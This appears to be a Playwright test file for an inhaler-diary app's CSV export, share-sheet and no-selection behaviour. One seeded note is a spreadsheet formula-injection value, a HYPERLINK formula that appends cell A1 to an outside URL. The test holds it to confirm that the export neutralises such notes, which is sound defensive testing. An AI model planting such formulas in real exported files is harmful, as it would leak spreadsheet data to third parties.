/*
 * Exercises the drawer's "Export" entry end to end, as a plain download, with nobody selected, and
 * through a stubbed Web Share API. The download test seeds events, reads the file back through a
 * separate CSV parser and compares it with rows rebuilt from the store, so page and test reach the
 * same table by different routes. The steps within a test depend on each other: the drawer stays
 * open after "Export", and listeners are attached before the clicks they observe.
 */
import { readFile } from 'node:fs/promises';
import type { Download, Page } from '@playwright/test';
import Papa from 'papaparse';
import { Event } from '../src/model/event';
import { encodeData } from '../store/server';
import {
  historyRows,
  seedEvents,
  withSharedDiary,
  storedEvents,
  tab,
} from './support/shared_diary';
import { expect, screenshot, signInFresh, test } from './support/fixtures';

const menu = (page: Page) => page.getByRole('button', { name: 'Open navigation menu' });
/**
 * The exact match matters because a role name otherwise matches as a case-insensitive substring.
 */
const drawerEntry = (page: Page, name: string) => page.getByRole('button', { name, exact: true });

async function downloaded(download: Download): Promise<{ name: string; bytes: Buffer }> {
  // `path()` resolves once the download has finished, so the bytes read are those of the complete
  // file.
  return { name: download.suggestedFilename(), bytes: await readFile(await download.path()) };
}

/** The rows an independent CSV parser reads from the file. */
function rows(bytes: Buffer): string[][] {
  // Fixing the row break at CR LF spares Papa from guessing it, and the bare LF inside a quoted
  // note stays part of its field.
  const parsed = Papa.parse<string[]>(bytes.toString('utf8'), { newline: '\r\n' });
  // Papa collects problems such as malformed quotes in `errors` instead of throwing, so without
  // this check a broken file would still yield rows.
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

/** What each stored live event must read back as, newest first. */
function expectedRows(events: readonly Event[], notes: (e: Event) => string): string[][] {
  const pad = (n: number) => String(n).padStart(2, '0');
  // Weekday and month are formatted apart because a complete en-US date would put the month before
  // the day. The pieces are joined by hand below, in the test process's local time: 9 January
  // 2024, 21:05 gives "Tue 9 Jan 21:05".
  const day = new Intl.DateTimeFormat('en-US', { weekday: 'short' });
  const month = new Intl.DateTimeFormat('en-US', { month: 'short' });
  const label: Record<string, string> = {
    reliever: 'Reliever',
    preventer: 'Preventer',
    peakflow: 'Peak flow',
  };
  // `filter` returns a new array, so the in-place sort leaves the caller's events in their order.
  return events
    .filter((e) => e.live)
    .sort((a, b) => b.eventAt.getTime() - a.eventAt.getTime())
    .map((e) => {
      const d = e.eventAt;
      const date = `${day.format(d)} ${d.getDate()} ${month.format(d)} ${pad(d.getHours())}:${pad(d.getMinutes())}`;
      // Whole numbers carry one decimal and others stay as they are: 2 becomes "2.0", 400 becomes
      // "400.0", 1.5 remains "1.5".
      const number = Number.isInteger(e.number) ? `${e.number}.0` : String(e.number);
      return [date, number, notes(e), label[e.inhalerType] ?? '?'];
    });
}

const HEADER = ['Date', 'Number', 'Notes', 'Type'];
/**
 * Comma, quotes and a bare line feed in one note: each of them forces the field to be quoted.
 */
const NOTE = 'wheezy, "bad" night\nslept after';
const FORMULA = '=HYPERLINK("http://example.org/?q="&A1,"Click")';

test('"Export" downloads the diary as InhalerData.csv; a second export is the second file only', async ({
  browser,
  server,
}) => {
  await withSharedDiary(browser, server, {}, async (diary) => {
    const page = diary.carers[0].page;
    // The uids come back in the order of the seeds, so the second belongs to the formula-like
    // note. The seeds are deliberately out of date order (January 2024, January 2023, February
    // 2024), which makes the newest-first sorting count.
    const [, formulaUid] = await seedEvents(diary.store, diary.personUid, [
      { eventAt: new Date(2024, 0, 9, 21, 5), number: 2, notes: NOTE },
      { eventAt: new Date(2023, 0, 9, 8, 30), number: 1, notes: FORMULA, inhalerType: 'preventer' },
      { eventAt: new Date(2024, 1, 1, 7, 0), number: 400, inhalerType: 'peakflow' },
    ]);
    const downloads: Download[] = [];
    page.on('download', (d) => downloads.push(d));

    // Times shown in 12-hour form; the file keeps the 24-hour clock.
    await menu(page).click();
    await drawerEntry(page, 'Settings/Theme').click();
    await page.getByRole('switch', { name: 'Time Format' }).click();
    await page.getByRole('button', { name: 'Back' }).click();
    // "Back" leaves the settings with the drawer still open; Escape closes it so that the tab can
    // be reached.
    await page.keyboard.press('Escape');
    await tab(page, 'History').click();
    // One row for three seeded events: the preventer and peak flow entries are not listed here,
    // yet the export must hold them. The 9:05 PM also proves that the new time format is in force
    // before exporting.
    await expect(historyRows(page)).toHaveText(['Tue 9Has notes9:05 PM2']);

    await menu(page).click();
    // The wait starts before the click and is awaited after it; otherwise a quick download could
    // fire unheard.
    const first = page.waitForEvent('download');
    await drawerEntry(page, 'Export').click();
    const file = await downloaded(await first);
    expect(file.name).toBe('InhalerData.csv');
    // The web has no share sheet to show: a note names the file and where it went.
    await expect(
      page.getByRole('status').filter({ hasText: 'InhalerData.csv is downloading' }),
    ).toHaveText("InhalerData.csv is downloading: find it in the browser's downloads.");
    await screenshot(page, 'export-downloading');
    // The exact bytes: CR LF between rows, none after the last; only what needs quotes is quoted.
    expect(file.bytes.toString('utf8')).toBe(
      [
        'Date,Number,Notes,Type',
        'Thu 1 Feb 07:00,400.0,,Peak flow',
        `Tue 9 Jan 21:05,2.0,"wheezy, ""bad"" night\nslept after",Reliever`,
        `Mon 9 Jan 08:30,1.0,"'=HYPERLINK(""http://example.org/?q=""&A1,""Click"")",Preventer`,
      ].join('\r\n'),
    );
    const stored = await storedEvents(diary.store, diary.personUid);
    // A leading apostrophe makes a spreadsheet take the note as text, so the formula's row is
    // expected with one and the others unchanged.
    const neutralised = (e: Event) =>
      e.uid === formulaUid ? `'${e.notes ?? ''}` : (e.notes ?? '');
    expect(rows(file.bytes)).toEqual([HEADER, ...expectedRows(stored, neutralised)]);

    // Another carer's entry arrives and the formula-like one is deleted; the next export is
    // exactly the diary as it stands then.
    const deleted = stored.find((e) => e.uid === formulaUid);
    if (!deleted) throw new Error('seeded event missing');
    // Deletion is a flag: the record stays in the store with `live` false, and `expectedRows`
    // filters it out.
    deleted.live = false;
    await diary.store.write(
      'set',
      `people/${diary.personUid}/events/${formulaUid}`,
      encodeData(deleted.toJson()),
    );
    await seedEvents(diary.store, diary.personUid, [
      { eventAt: new Date(2024, 0, 10, 12, 0), number: 1.5, notes: 'after lunch' },
    ]);
    // Changes arrive in the order they were made: with the new entry shown, the deletion is in.
    await page.keyboard.press('Escape');
    // The deleted preventer entry had no row here, so the count goes from 1 to 2 through the new
    // entry alone.
    await expect(historyRows(page)).toHaveCount(2);

    await menu(page).click();
    const second = page.waitForEvent('download');
    await drawerEntry(page, 'Export').click();
    const again = await downloaded(await second);
    expect(again.name).toBe('InhalerData.csv');
    const now = await storedEvents(diary.store, diary.personUid);
    expect(rows(again.bytes)).toEqual([HEADER, ...expectedRows(now, (e) => e.notes ?? '')]);
    // Literal values back up the computed comparison: 1 February, then 10 January, then 9 January,
    // with the deleted 1.0 gone.
    expect(rows(again.bytes).map((r) => r[1])).toEqual(['Number', '400.0', '1.5', '2.0']);
    expect(downloads).toHaveLength(2);
  });
});

test('"Export" does nothing while no person is selected', async ({ page }) => {
  await signInFresh(page);
  let downloads = 0;
  page.on('download', () => downloads++);
  await menu(page).click();
  await drawerEntry(page, 'Export').click();
  // A later action of the drawer goes through, and still nothing came of "Export".
  await drawerEntry(page, 'Release Notes').click();
  await expect(page.getByRole('heading', { name: 'Release Notes' })).toBeVisible();
  await page.getByRole('button', { name: 'Back' }).click();
  await expect(drawerEntry(page, 'Export')).toBeVisible();
  // This reads the counter once without waiting, which is why the visit to the release notes comes
  // first.
  expect(downloads).toBe(0);
  await expect(page.getByRole('dialog', { name: 'Error!' })).toHaveCount(0);
});

test('where the browser shares files, the share sheet gets the file; closing it is no error, a refusal is', async ({
  browser,
  server,
}) => {
  await withSharedDiary(browser, server, {}, async (diary) => {
    const page = diary.carers[0].page;
    // A phone's Web Share API, answering as the test says.
    await page.addInitScript(() => {
      const w = window as unknown as {
        shared: unknown[];
        shareAnswer: string;
      };
      w.shared = [];
      w.shareAnswer = 'ok';
      Object.assign(navigator, {
        canShare: (data: ShareData) => (data.files?.length ?? 0) > 0,
        share: async (data: ShareData) => {
          // The second argument becomes the exception's name. Throwing before the push keeps
          // refused files out of `shared`.
          if (w.shareAnswer !== 'ok') throw new DOMException('refused', w.shareAnswer);
          const file = data.files?.[0];
          // The file's content is stored as text because `evaluate` can hand back serialisable
          // values but not a `File`.
          w.shared.push({
            count: data.files?.length,
            name: file?.name,
            type: file?.type,
            bytes: await file?.text(),
            title: data.title,
            text: data.text,
          });
        },
      });
    });
    // An init script takes effect from the next navigation, so the page must load again to get the
    // stub.
    await page.reload();
    // A note starting with "+" must get the apostrophe too, just like one starting with "=".
    await seedEvents(diary.store, diary.personUid, [
      { eventAt: new Date(2024, 4, 1, 6, 45), number: 3, notes: '+ two more later' },
    ]);
    await tab(page, 'History').click();
    await expect(historyRows(page)).toHaveCount(1);
    let downloads = 0;
    page.on('download', () => downloads++);

    await menu(page).click();
    await drawerEntry(page, 'Export').click();
    // Polling is needed because the stub records the file after reading it asynchronously.
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { shared: unknown[] }).shared))
      .toEqual([
        {
          count: 1,
          name: 'InhalerData.csv',
          type: 'text/csv',
          bytes: `Date,Number,Notes,Type\r\nWed 1 May 06:45,3.0,"'+ two more later",Reliever`,
          title: `Airtally Export ${diary.name}`,
          text: `${diary.name}-AirtallyExport.csv`,
        },
      ]);

    // The user closes the sheet: nothing to tell.
    await page.evaluate(() => {
      // Changed in the running page, since a reload would run the init script again and set the
      // answer back to "ok".
      (window as unknown as { shareAnswer: string }).shareAnswer = 'AbortError';
    });
    await drawerEntry(page, 'Export').click();
    // Opening and closing another page gives a wrongly raised error time to appear; a count of
    // zero straight after the click would pass too early.
    await drawerEntry(page, 'Release Notes').click();
    await page.getByRole('button', { name: 'Back' }).click();
    await expect(page.getByRole('dialog', { name: 'Error!' })).toHaveCount(0);

    // The sheet refuses: the user is told, and can close the message.
    await page.evaluate(() => {
      (window as unknown as { shareAnswer: string }).shareAnswer = 'NotAllowedError';
    });
    await drawerEntry(page, 'Export').click();
    const dialog = page.getByRole('dialog', { name: 'Error!' });
    await expect(dialog).toContainText(
      'The share sheet could not be opened, so the diary was not shared. Please try again.',
    );
    await expect(dialog).toContainText('NotAllowedError');
    await dialog.getByRole('button', { name: 'Close' }).click();
    await expect(dialog).toHaveCount(0);
    // Covers all three answers: neither a closed sheet nor a refusal falls back to a download.
    expect(downloads).toBe(0);
  });
});
